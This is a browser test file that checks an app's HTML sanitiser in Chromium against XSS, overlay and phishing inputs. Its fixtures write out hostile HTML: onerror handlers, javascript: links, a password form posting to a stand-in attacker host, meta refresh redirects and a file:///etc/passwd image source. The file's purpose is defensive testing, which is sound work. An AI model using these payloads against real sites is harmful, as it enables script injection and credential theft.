// The shared HTML sanitiser in the real browser (DOMPurify needs a real DOM): the module is
// bundled on its own and run in a blank page, where sanitised HTML is also inserted live.
import { dirname, join } from 'node:path'
import { fileURLToPath } from 'node:url'
import type { Page } from 'playwright-core'
import { build, type Rollup } from 'vite'
import { beforeAll, describe, expect, it } from 'vitest'
import { afterPaint, newTracedContext, useE2eBrowser } from './harness.ts'

const root = join(dirname(fileURLToPath(import.meta.url)), '..')

async function bundleSanitiser(): Promise<string> {
  const result = (await build({
    configFile: false,
    logLevel: 'silent',
    root,
    resolve: { alias: { '@': join(root, 'src') } },
    build: {
      write: false,
      minify: false,
      lib: { entry: join(root, 'src/utils/sanitize.ts'), formats: ['iife'], name: 'Sanitiser', fileName: 'sanitiser' },
    },
  })) as Rollup.RollupOutput | Rollup.RollupOutput[]
  const output = Array.isArray(result) ? result[0] : result
  const chunk = output.output.find((item): item is Rollup.OutputChunk => item.type === 'chunk')
  if (!chunk) throw new Error('no bundle')
  return chunk.code
}

const stack = useE2eBrowser()
let page: Page
beforeAll(async () => {
  const code = await bundleSanitiser()
  page = await (await newTracedContext(stack.browser)).newPage()
  await page.setContent('<!DOCTYPE html><html><body><div id="out"></div></body></html>')
  await page.addScriptTag({ content: code })
})

const sanitize = (html: string) =>
  page.evaluate((html) => (window as unknown as { Sanitiser: { sanitizeHtml(h: string): Promise<string> } }).Sanitiser.sanitizeHtml(html), html)

/**
 * Sanitises, inserts the result live, waits until its pictures have loaded or failed (where an
 * error handler would run), taps every link, and reports whether any planted script ran.
 */
async function insertAndWait(html: string): Promise<boolean> {
  type Lab = { ran?: boolean; Sanitiser: { sanitizeHtml(h: string): Promise<string> } }
  await page.evaluate(async (html) => {
    const w = window as unknown as Lab
    w.ran = false
    const out = document.getElementById('out')!
    out.innerHTML = await w.Sanitiser.sanitizeHtml(html)
    await Promise.all(
      [...out.querySelectorAll('img')].map(
        (img) => img.complete || new Promise((resolve) => ['load', 'error'].forEach((type) => img.addEventListener(type, resolve, { once: true }))),
      ),
    )
  }, html)
  await afterPaint(page)
  await page.evaluate(() => document.querySelectorAll('#out a').forEach((a) => a.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))))
  await afterPaint(page)
  return page.evaluate(() => !!(window as unknown as Lab).ran)
}

/** A table of cases: what it shows, the HTML, what the sanitiser makes of it. */
const sanitisesTo = (title: string, cases: [string, string | undefined, string][]) =>
  it.each(cases)(title, async (_label, html, expected) => {
    expect(await sanitize(html as string)).toBe(expected)
  })

describe('sanitizeHtml in Chromium', () => {
  sanitisesTo('%s', [
    ['drops onerror from an image', '<p>a</p><img src="x" onerror="window.ran = true">', '<p>a</p><img src="x">'],
    ['drops a script element', '<b>k</b><script>window.ran = true</script>', '<b>k</b>'],
    ['drops a javascript: link address', '<a href="javascript:window.ran=true">看</a>', '<a>看</a>'],
    ['drops a data: link address', '<a href="data:text/html,<script>1</script>">看</a>', '<a>看</a>'],
    ['drops a relative link address', '<a href="/pages/my/my">看</a>', '<a>看</a>'],
    [
      'opens a web link outside the app',
      '<a href="https://example.com/a" target="_self">看</a>',
      '<a href="https://example.com/a" target="_blank" rel="noopener noreferrer">看</a>',
    ],
    ['drops onload from an svg', '<svg onload="window.ran = true"><circle r="1"></circle></svg>', '<svg><circle r="1"></circle></svg>'],
    ['drops an iframe', '<iframe src="https://example.com"></iframe><p>x</p>', '<p>x</p>'],
    ['drops a style sheet but keeps inline styles', '<style>body{display:none}</style><p style="color: red">x</p>', '<p style="color: red">x</p>'],
    ['gives nothing for a value that is not text', undefined, ''],
  ])

  it('keeps a whole document as its body, without head elements or style rules', async () => {
    const doc =
      '<!DOCTYPE html><html><head><meta charset="utf-8"><title>协议</title><style>p{text-indent:2em}</style></head>' +
      '<body><h2 style="text-align:center">标题</h2><p>一<br>二</p></body></html>'
    expect(await sanitize(doc)).toBe('<h2 style="text-align:center">标题</h2><p>一<br>二</p>')
  })

  sanitisesTo('drops %s', [
    [
      'a form with its action and password field, keeping the text',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form><p>x</p>',
      '登录<p>x</p>',
    ],
    [
      'controls outside a form, keeping their text',
      '<select><option>一</option></select><textarea>写</textarea><fieldset><output>0</output></fieldset>',
      '一写0',
    ],
    ['a style sheet on the view itself', '<style>:host{position:fixed;inset:0}</style><p>x</p>', '<p>x</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>x</p>', '<p>x</p>'],
    ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>x</p>', '<p>x</p>'],
    ['a dialog', '<dialog open>x</dialog>', 'x'],
    ['a popover and what opens it', '<div popover id="p">层</div><a popovertarget="p">开</a>', '<div id="p">层</div><a>开</a>'],
  ])

  sanitisesTo('drops positioning from inline styles: %s', [
    ['fixed over everything', '<div style="position:fixed;inset:0;z-index:9999">x</div>', '<div>x</div>'],
    ['absolute with offsets, keeping the colour', '<p style="position: absolute; top: 0; left: -10px; color: red">x</p>', '<p style="color: red;">x</p>'],
    ['in capitals and with !important', '<p style="POSITION: FIXED !important; Z-INDEX: 2">x</p>', '<p>x</p>'],
    [
      'behind a CSS escape or a comment',
      '<p style="posi\\tion: fixed; color: red">a</p><p style="position/**/: fixed">b</p>',
      '<p style="color: red;">a</p><p>b</p>',
    ],
    ['by logical offsets', '<p style="inset-block-start: 0; inset-inline: 0">x</p>', '<p>x</p>'],
    [
      'nothing else: colours, fonts, alignment, sizes and margins stay as written',
      '<p style="color: #c00; background-color: rgb(1, 2, 3); font-size: 16px; font-weight: bold; text-align: center; width: 50%; margin: 4px 0">x</p>',
      '<p style="color: #c00; background-color: rgb(1, 2, 3); font-size: 16px; font-weight: bold; text-align: center; width: 50%; margin: 4px 0">x</p>',
    ],
  ])

  const PNG = 'data:image/png;base64,iVBORw0KGgo='
  sanitisesTo('loads pictures and media by their address: %s', [
    ['a web picture', '<img src="https://cdn.example/a.png">', '<img src="https://cdn.example/a.png">'],
    ["one of the app's own pictures", '<img src="Upload/20240101/a.png">', '<img src="Upload/20240101/a.png">'],
    ['no address of a file on one device only', '<img src="blob:http://127.0.0.1/0f0e">', '<img>'],
    ['a pasted raster picture', `<img src="${PNG}">`, `<img src="${PNG}">`],
    ['no inline SVG picture', '<img src="data:image/svg+xml,<svg></svg>">', '<img>'],
    ['no file or other addresses', '<img src="file:///etc/passwd"><img src="ftp://evil.example/a.png">', '<img><img>'],
    ['no srcset with one bad candidate', '<img srcset="https://cdn.example/a.png 1x, file:///b.png 2x">', '<img>'],
    ['a web srcset', '<img srcset="https://cdn.example/a.png 1x, b.png 2x">', '<img srcset="https://cdn.example/a.png 1x, b.png 2x">'],
    ['no javascript: poster', '<video src="https://cdn.example/v.mp4" poster="javascript:1"></video>', '<video src="https://cdn.example/v.mp4"></video>'],
    ['no javascript: SVG link', '<svg><a xlink:href="javascript:1"><text>t</text></a></svg>', '<svg><a><text>t</text></a></svg>'],
  ])

  it('runs nothing planted in the HTML once it is on the page', async () => {
    const planted =
      '<img src="x" onerror="window.ran = true"><a href="javascript:window.ran = true">点我</a>' +
      '<svg><a href="javascript:window.ran = true"><text>svg</text></a></svg><details open ontoggle="window.ran = true">x</details>'
    expect(await insertAndWait(planted)).toBe(false)
  })
})
